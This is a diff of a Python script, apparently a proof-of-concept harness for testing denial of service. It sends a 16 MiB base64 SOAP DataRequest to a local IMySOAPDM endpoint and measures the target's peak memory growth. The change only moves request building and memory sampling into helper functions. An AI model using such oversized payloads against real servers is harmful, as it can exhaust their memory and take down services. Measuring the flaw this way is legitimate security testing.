@@ -136,28 +136,12 @@ def non_reader_attack(port, pid):
 def base64_variant(port, pid):
     import base64
     data = base64.b64encode(os.urandom(16 * 1024 * 1024)).decode()
-    body = envelope('<NS1:SAS_DataRequest xmlns:NS1="urn:uSOAPDM-IMySOAPDM"><ProviderName>p'
-                    '</ProviderName><Data xsi:type="xsd:base64Binary">%s</Data>'
-                    '</NS1:SAS_DataRequest>' % data)
-    request = (b"POST /soap/IMySOAPDM HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: text/xml\r\n"
-               b"SOAPAction: \"urn:uSOAPDM-IMySOAPDM#SAS_DataRequest\"\r\nContent-Length: " +
-               str(len(body)).encode() + b"\r\n\r\n" + body)
-    before = rss_mb(pid)
-    peak = [before]
-    done = threading.Event()
-    def sample():
-        while not done.is_set():
-            peak[0] = max(peak[0], rss_mb(pid))
-            time.sleep(0.01)
-    sampler = threading.Thread(target=sample)
-    sampler.start()
-    reply = exchange(port, request, 120)
-    done.set()
-    sampler.join()
+    body, request = data_request('<Data xsi:type="xsd:base64Binary">%s</Data>' % data)
+    before, growth, reply = peak_growth(port, pid, request)
     body_mb = len(body) / 1e6
     print("4. a base64 variant of 16 MiB (body %.1f MB): RSS before %.0f MB, peak growth %.0f MB "
-          "(%.1f x the body); reply %s" % (body_mb, before, peak[0] - before,
-                                         (peak[0] - before) / body_mb, reply[:12].decode()))
+          "(%.1f x the body); reply %s" % (body_mb, before, growth, growth / body_mb,
+                                         reply[:12].decode()))
 
 
 def data_request(data_xml):
